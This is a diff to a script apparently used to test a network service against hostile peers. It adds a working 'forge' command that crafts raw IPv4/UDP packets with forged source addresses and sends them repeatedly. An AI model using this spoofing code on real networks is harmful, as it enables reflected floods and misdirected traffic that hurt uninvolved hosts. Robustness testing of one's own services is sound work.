@@ -34,6 +34,14 @@ not be taken, and to flood.
                                       file, then the right one; prints the
                                       kinds of reply to the wrong ones and
                                       the reply to the right one
+  hostile.py forge SOURCES TARGET SECONDS EVERY DATAGRAM
+                                      sends DATAGRAM to TARGET as if it came
+                                      from each address of SOURCES (a comma
+                                      list), every EVERY seconds for SECONDS,
+                                      through a raw socket: the source
+                                      address is forged, and whatever answers
+                                      goes to whoever has it; prints how many
+                                      it sent
   hostile.py grab OWNER FIRST LAST SECONDS
                                       connects again and again to the TCP
                                       ports FIRST..LAST for SECONDS, as a
@@ -287,6 +295,50 @@ def flood(kind, count, target, argument):
     print("sent %d" % sent, flush=True)
 
 
+def checksum(data):
+    if len(data) % 2:
+        data += b"\0"
+    total = sum(int.from_bytes(data[i:i + 2], "big") for i in range(0, len(data), 2))
+    while total >> 16:
+        total = (total & 0xFFFF) + (total >> 16)
+    return ~total & 0xFFFF
+
+
+def forged_datagram(source, target, payload):
+    """An IPv4 packet holding one UDP datagram from source:PORT to
+    target:PORT, with its checksums."""
+    src, dst = socket.inet_aton(source), socket.inet_aton(target)
+    length = 8 + len(payload)
+    pseudo = src + dst + bytes([0, socket.IPPROTO_UDP]) + length.to_bytes(2, "big")
+    udp = PORT.to_bytes(2, "big") + PORT.to_bytes(2, "big") + length.to_bytes(2, "big")
+    udp_sum = checksum(pseudo + udp + b"\0\0" + payload) or 0xFFFF
+    udp += udp_sum.to_bytes(2, "big") + payload
+    header = bytearray(20)
+    header[0] = 0x45
+    header[2:4] = (20 + len(udp)).to_bytes(2, "big")
+    header[8] = 64
+    header[9] = socket.IPPROTO_UDP
+    header[12:16], header[16:20] = src, dst
+    header[10:12] = checksum(bytes(header)).to_bytes(2, "big")
+    return bytes(header) + udp
+
+
+def forge(sources, target, seconds, every, text):
+    s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    s.setsockopt(socket.IPPROTO_IP, socket.IP_HDRINCL, 1)
+    packets = [forged_datagram(source, target, encode(text)) for source in sources.split(",")]
+    sent = 0
+    end = time.monotonic() + seconds
+    while True:
+        for packet in packets:
+            s.sendto(packet, (target, 0))
+            sent += 1
+        if time.monotonic() + every > end:
+            break
+        time.sleep(every)
+    print("sent %d" % sent, flush=True)
+
+
 def main():
     if len(sys.argv) < 2:
         sys.exit(__doc__)
@@ -299,6 +351,8 @@ def main():
         chat(*args)
     elif command == "guess" and len(args) == 4:
         guess(args[0], args[1], int(args[2]), args[3])
+    elif command == "forge" and len(args) == 5:
+        forge(args[0], args[1], float(args[2]), float(args[3]), args[4])
     elif command == "grab" and len(args) == 4:
         grab(args[0], int(args[1]), int(args[2]), float(args[3]))
     elif command == "announce-from" and len(args) == 4:
